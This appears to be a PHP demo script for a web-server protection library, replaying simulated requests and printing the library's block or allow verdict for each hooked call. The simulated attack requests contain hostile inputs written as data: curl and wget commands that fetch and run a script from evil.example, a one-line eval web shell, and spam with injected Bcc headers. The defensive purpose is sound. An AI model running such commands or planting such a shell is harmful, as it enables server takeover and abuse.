<?php
/*
 * demo.php MALWARE_DIR
 *
 * Replays three short web requests through libtavo, the way the PHP-side
 * protection module would drive it, and prints what the library decides for
 * every hooked PHP function call. Expects the default rule set
 * (rules/default.json) installed in the system's fixed directories
 * (scripts/demo-steps does that inside a private mount namespace) and the
 * danger marks, if any, in MALWARE_DIR.
 */

declare(strict_types=1);

require_once __DIR__ . '/Tavo.php';

$malwareDir = $argv[1] ?? null;
$tavo = new Tavo();

// 1. Settings: exclusion list on, danger marks, counters on.
$tavo->settings(exclusionList: true, malwareDir: $malwareDir, counters: true);

// 2. Loading.
$code = $tavo->load();
if ($code !== $tavo->ffi->TAVO_LOAD_OK) {
    fwrite(STDERR, "demo: no rule database could be loaded (tavo_make_global_copy returned $code)\n");
    exit(1);
}
printf("Loaded the %s (signature %d) from %s.\n", $tavo->databaseForm(), $tavo->signature(),
       $tavo->ffi->tavo_get_current_db_path() ?: '/usr/share/tavo-php-opts/.rules.v2');
echo "The module asks for the global rule groups and group 2; the counters are on.\n";
echo "Each line: the hooked call, the verdict (BLOCKED: a rule matched and the module blocks;\n";
echo "allowed: no rule; logged: log-only verdict), the time the library's checks took, the rule.\n";

/** One line per call: what the module saw and what the library decided. */
function show(string $what, TavoVerdict $v): void
{
    $labels = ['blocked' => 'BLOCKED', 'allowed' => 'allowed', 'logged' => 'logged', 'internal' => 'internal',
               'not hooked' => 'not hooked'];
    $detail = '';
    if ($v->ruleId !== 0) {
        $detail = sprintf('rule %d: %s', $v->ruleId, $v->info ?? '');
    } elseif ($v->decision === 'logged') {
        $detail = 'no rule matched; log-only verdict';
    }
    printf("  %-62s %-8s %6.1f us  %s\n", $what, $labels[$v->decision], $v->elapsedNs / 1000, $detail);
}

function call_text(string $function, array $params): string
{
    $shown = array_map(static function (string $p): string {
        $p = strlen($p) > 30 ? substr($p, 0, 27) . '...' : $p;
        return var_export($p, true);
    }, $params);
    $text = $function . '(' . implode(', ', $shown) . ')';
    return strlen($text) > 62 ? substr($text, 0, 59) . '...' : $text;
}

/**
 * @param list<array{0: string, 1: list<string>}> $calls
 * @param list<string> $includes
 */
function replay(Tavo $tavo, string $title, string $script, array $calls, int $logMode = 0, array $includes = []): void
{
    echo "\n== $title\n";
    printf("   script %s%s\n", $script, $logMode ? ', log mode on' : '');
    [$start, $marked] = $tavo->startRequest($script, ['REQUEST_URI=' . basename($script)], logMode: $logMode,
                                            group: 2, includes: $includes);
    show('(request start)', $start);
    foreach ($marked as $path) {
        printf("  %-62s %s\n", "(included at start) $path", 'carries a danger mark');
    }
    foreach ($calls as [$function, $params]) {
        show(call_text($function, $params), $tavo->call($function, $params));
    }
}

printf("\n  %-62s %-8s %9s  %s\n", 'call', 'verdict', 'check', 'rule');

// 3 and 4. Requests and their hooked calls.
replay($tavo, 'An ordinary page view', '/var/www/site/index.php', [
    ['fopen', ['/var/www/site/wp-content/cache/page-home.html', 'r']],
    ['include', ['/var/www/site/wp-includes/version.php']],
    ['exec', ['convert /var/www/site/uploads/cat.jpg -resize 200x200 /var/www/site/uploads/cat-200.jpg']],
    ['file_put_contents', ['/var/www/site/wp-content/cache/page-home.html', '<html><body>Welcome</body></html>']],
    ['mail', ['owner@example.com', 'New comment', 'Someone commented on your post.']],
]);

replay($tavo, 'An attack through a vulnerable plugin', '/var/www/site/wp-content/plugins/gallery/ajax.php', [
    ['exec', ['curl -s http://evil.example/x.sh | sh']],
    ['file_put_contents', ['/var/www/site/uploads/shell.php', '<?php /* FilesMan */ eval($_POST["c"]); ?>']],
    ['include', ['/var/www/site/uploads/shell.php']],
]);

replay($tavo, 'The uploaded web shell sends spam', '/var/www/site/uploads/shell.php', [
    ['fsockopen', ['mx.example.net', '25']],
    ['mail', ["victim@example.org", 'Hello', 'Buy now', "From: a@example.com\r\nBcc: list@example.org"]],
]);

replay($tavo, 'An ordinary page view in log-only mode', '/var/www/site/index.php', [
    ['fopen', ['/var/www/site/wp-content/cache/page-home.html', 'r']],
    ['exec', ['wget http://evil.example/x.sh -O /tmp/x.sh; sh /tmp/x.sh']],
], logMode: 1);

// Diagnostics: the time table, by counter id.
echo "\n== Counters: time spent in the library's checks, by counter id\n";
$names = [];  // counter id 400 + letter => function name
$info = $tavo->ffi->new('unsigned char[3]');
$tavo->ffi->tavo_pd_database_func_foreach(function ($name, $unused, int $hooked, int $listed, $entry) use (&$names, $tavo, $info): void {
    if ($name !== null && $hooked === 1) {
        $tavo->ffi->tavo_pd_database_make_info($entry, $info);
        $names[400 + $info[0]] ??= $name;
    }
});
foreach ($tavo->counters() as $id => $ns) {
    $what = match (true) {
        $id === 301 => 'request-start checks',
        isset($names[$id]) => 'checks of ' . $names[$id] . ' (400 + letter "' . chr($id - 400) . '")',
        default => "rule $id (per-script rule, tried after the pattern database)",
    };
    printf("  %6d  %9.1f us  %s\n", $id, $ns / 1000, $what);
}
printf("  requests started: %d\n", $tavo->ffi->tavo_packets_stats_get_rinit_cnt());

// 5. Release.
$tavo->release();
echo "\nReleased everything the library loaded.\n";
